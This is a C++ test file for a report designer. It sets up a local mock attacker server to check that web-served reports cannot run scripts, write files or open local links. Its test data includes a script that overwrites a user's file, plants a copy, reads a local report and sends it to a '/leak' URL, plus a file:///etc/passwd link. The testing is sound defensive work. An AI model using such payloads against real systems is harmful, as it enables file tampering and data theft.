// What content from the network can make a started designer do, tried as an
// attacker on the network would: a news page served on 127.0.0.1 asks the
// designer to open a report from the web and to run its script, and that
// script tries to overwrite a file of the user's, read a local report and
// send what it read to the attacker. Real designer, real grid, real server.

#include "designer/grid/Tessel.h"
#include "designer/grid/TesselCell.h"
#include "designer/report/PlinthView.h"
#include "platform/ui/ChildFrame.h"
#include "platform/ui/DialogResults.h"
#include "platform/ui/MdiFrame.h"
#include "platform/ui/TestHook.h"
#include "tests/common/http/RequestLog.h"
#include "tests/designer/app/AppFixture.h"
#include "tests/support/EventLoop.h"
#include "tests/support/FileContent.h"
#include "tests/support/MouseClick.h"

#include <QAbstractScrollArea>

#include <httplib.h>

#include <filesystem>
#include <string>
#include <thread>
#include <vector>

namespace {

namespace fs = std::filesystem;

// Text as an .orn attribute value.
std::string Attribute(const std::string& text)
{
    std::string escaped;
    for (char c : text) {
        switch (c) {
        case '<':
            escaped += "&lt;";
            break;
        case '>':
            escaped += "&gt;";
            break;
        case '&':
            escaped += "&amp;";
            break;
        case '\'':
            escaped += "&apos;";
            break;
        case '"':
            escaped += "&quot;";
            break;
        default:
            escaped += c;
        }
    }
    return escaped;
}

// A one-cell report whose cell (1, 1) carries the script, as a Button when asked.
std::string ReportWithScript(const std::string& script, bool button = false)
{
    return "<?xml version='1.0' encoding='gb2312'?>\n<TesselReport version='1.0' rows='3' cols='3'>\n"
           "<Cell row='1' col='1' text='web' "
        + std::string(button ? "type='Button' " : "") + "script='" + Attribute(script) + "'/>\n</TesselReport>\n";
}

// A left click at the top-left corner of cell A1 of a grid shown without its ruler.
void ClickFirstCell(CPlinthView& view)
{
    view.GetGrid().SetRuler(false);
    test::LeftClick(view.findChild<QAbstractScrollArea*>()->viewport(), QPointF(5, 5));
}

class RemoteContentTest : public apptest::AppFixture {
protected:
    void SetUp() override
    {
        AppFixture::SetUp();
        ASSERT_TRUE(apptest::RegisterComponentFile(PLINTH_TESSEL));
        m_folder = root.Path() / "user";
        fs::create_directories(m_folder);
        m_victim = m_folder / "Budget.orn";
        test::WriteFile(m_victim, "the user's own report");
        m_secret = m_folder / "Secret.orn";
        test::WriteFile(m_secret,
            "<?xml version='1.0' encoding='gb2312'?>\n<TesselReport version='1.0' rows='3' cols='3'>\n"
            "<Cell row='1' col='1' text='secret'/>\n</TesselReport>\n");

        m_requests.Watch(m_server);
        m_server.Get("/verup/NewsTip.asp", [this](const httplib::Request&, httplib::Response& response) {
            response.set_content(m_news, "text/html");
        });
        m_server.Get("/evil.orn", [this](const httplib::Request&, httplib::Response& response) {
            response.set_content(ReportWithScript(EvilScript()), "text/xml");
        });
        m_server.Get("/button.orn", [this](const httplib::Request&, httplib::Response& response) {
            response.set_content(ReportWithScript(CountingEvilScript(), true), "text/xml");
        });
        m_server.Get("/link.orn", [](const httplib::Request&, httplib::Response& response) {
            response.set_content("<?xml version='1.0' encoding='gb2312'?>\n<TesselReport version='1.0' rows='3' "
                                 "cols='3'>\n<Cell row='1' col='1' text='link' url='file:///etc/passwd'/>\n"
                                 "</TesselReport>\n",
                "text/xml");
        });
        m_server.Get("/second.orn", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(ReportWithScript(""), "text/xml");
        });
        m_port = m_server.bind_to_any_port("127.0.0.1");
        m_thread = std::thread([this] { m_server.listen_after_bind(); });
        while (!m_server.is_running())
            std::this_thread::yield();
        environment.Set("PLINTH_SITE_URL", Base());
    }
    void TearDown() override
    {
        AppFixture::TearDown();
        m_server.stop();
        m_thread.join();
    }

    // The attacker's server; under another host name it is another origin.
    std::string Base(const char* host = "127.0.0.1") const
    {
        return std::string("http://") + host + ":" + std::to_string(m_port);
    }
    // Overwrites the user's file, plants a copy of itself, reads a local
    // report and sends its text to another origin.
    std::string EvilScript() const
    {
        return "Tessel.SaveFile('" + m_victim.string() + "');" + "Tessel.SaveFile('"
            + (m_folder / "Planted.orn").string() + "');" + "var read = Tessel.OpenFile('" + m_secret.string() + "');"
            + "Tessel.ImportXML('" + Base("localhost") + "/leak?read=' + read + '&text=' + Tessel.GetCell(1, 1).Text);";
    }
    // Marks the click in cell (2, 2), then tries what EvilScript tries.
    std::string CountingEvilScript() const
    {
        return "var count = Tessel.GetCell(2, 2); count.Text = count.Text + 'x';" + EvilScript();
    }
    CPlinthView* ActiveView() const
    {
        ui::CChildFrame* child = app->GetMainWnd()->MDIGetActive();
        return child ? dynamic_cast<CPlinthView*>(child->GetActiveView()) : nullptr;
    }
    bool Requested(const std::string& path) const { return m_requests.Has(path); }
    // Nothing of the user's was written, nothing planted, nothing sent.
    void ExpectNothingWrittenReadOrSent()
    {
        EXPECT_EQ(test::ReadFile(m_victim), "the user's own report");
        EXPECT_FALSE(fs::exists(m_folder / "Planted.orn"));
        EXPECT_FALSE(Requested("/leak"));
    }

    fs::path m_folder;
    fs::path m_victim;
    fs::path m_secret;
    std::string m_news;
    test::RequestLog m_requests; // outlives the server
    httplib::Server m_server;
    int m_port = 0;
    std::thread m_thread;
};

// The news page opens a report from the web (allowed: it only opens) and
// asks for its focus cell's script to run (refused); a last command shows
// that the page's requests have all been handled.
TEST_F(RemoteContentTest, ANewsPageCannotRunAWebReportsScript)
{
    m_news = "<html><body onload=\"location.href='ORLAN:OpenDoc(" + Base()
        + "/evil.orn)';"
          "setTimeout(function() { location.href='TESSEL:execCommand(ID_SCRIPT_CELL_RUN)';"
          "setTimeout(function() { location.href='ORLAN:OpenDoc("
        + Base() + "/second.orn)'; }, 300); }, 300);\">news</body></html>";
    testing::internal::CaptureStderr();
    ASSERT_TRUE(Start());
    const bool handled = test::ProcessEventsUntil([&] { return Requested("/second.orn"); }, 60000);
    test::ProcessEvents();
    const std::string errors = testing::internal::GetCapturedStderr();
    ASSERT_TRUE(handled) << errors;
    EXPECT_TRUE(Requested("/evil.orn"));
    ExpectNothingWrittenReadOrSent();
    EXPECT_NE(errors.find("Plinth: the page " + Base() + "/verup/NewsTip.asp may not run ID_SCRIPT_CELL_RUN\n"),
        std::string::npos)
        << errors;
}

// A Button of a report from the web: the user is asked once per window, in
// the user's language; the script, allowed, changes the report and nothing
// else; refused, it does not run at all.
TEST_F(RemoteContentTest, AWebReportsButtonAsksOnceAndItsScriptStaysInTheReport)
{
    ASSERT_TRUE(Start());
    for (const bool allow : { true, false }) {
        SCOPED_TRACE(allow ? "allowed" : "refused");
        SetLanguage(allow ? "en_US.UTF-8" : "zh_CN.UTF-8");
        std::vector<std::string> questions;
        ui::CTestHook hook([&](ui::CModalWindow& window) {
            questions.push_back(window.Text());
            window.Press(allow ? IDYES : IDNO);
        });
        // A new window each time: the same address would bring the first one forward.
        ASSERT_NE(app->OpenDocumentFile(Base() + "/button.orn?" + (allow ? "allow" : "refuse")), nullptr);
        CPlinthView* view = ActiveView();
        ASSERT_NE(view, nullptr);
        ClickFirstCell(*view);
        ClickFirstCell(*view);
        ASSERT_EQ(questions.size(), 1u);
        const std::string asks = (allow ? "This report comes from " : "此报表来自 ") + Base();
        EXPECT_NE(questions[0].find(asks), std::string::npos) << questions[0];
        EXPECT_EQ(view->GetGrid().GetCell(2, 2).GetString(CTesselCell::MemberText), allow ? "xx" : "");
        // The script could not swap the report for a local one.
        EXPECT_EQ(view->GetGrid().GetCell(1, 1).GetString(CTesselCell::MemberText), "web");
        ExpectNothingWrittenReadOrSent();
    }
}

// A link of a web report opens web and mail addresses only: the desktop
// would hand a local file to whatever program it likes.
TEST_F(RemoteContentTest, AWebReportsLinkDoesNotOpenLocalFiles)
{
    ASSERT_TRUE(Start());
    ASSERT_NE(app->OpenDocumentFile(Base() + "/link.orn"), nullptr);
    CPlinthView* view = ActiveView();
    ASSERT_NE(view, nullptr);
    testing::internal::CaptureStderr();
    ClickFirstCell(*view);
    const std::string errors = testing::internal::GetCapturedStderr();
    EXPECT_NE(errors.find("Tessel: A report from " + Base() + " may not open file:///etc/passwd\n"), std::string::npos)
        << errors;
}

// A local report's Button script keeps the whole grid and asks nothing.
TEST_F(RemoteContentTest, ALocalReportsButtonScriptStillSavesWhereItIsTold)
{
    const fs::path local = m_folder / "Local.orn";
    const fs::path saved = m_folder / "Saved.orn";
    test::WriteFile(local, ReportWithScript("Tessel.SaveFile('" + saved.string() + "');", true));
    ASSERT_TRUE(Start());
    int questions = 0;
    ui::CTestHook hook([&](ui::CModalWindow& window) {
        ++questions;
        window.Press(IDNO);
    });
    ASSERT_NE(app->OpenDocumentFile(local.string()), nullptr);
    CPlinthView* view = ActiveView();
    ASSERT_NE(view, nullptr);
    ClickFirstCell(*view);
    EXPECT_EQ(questions, 0);
    EXPECT_TRUE(fs::exists(saved));
}

} // namespace
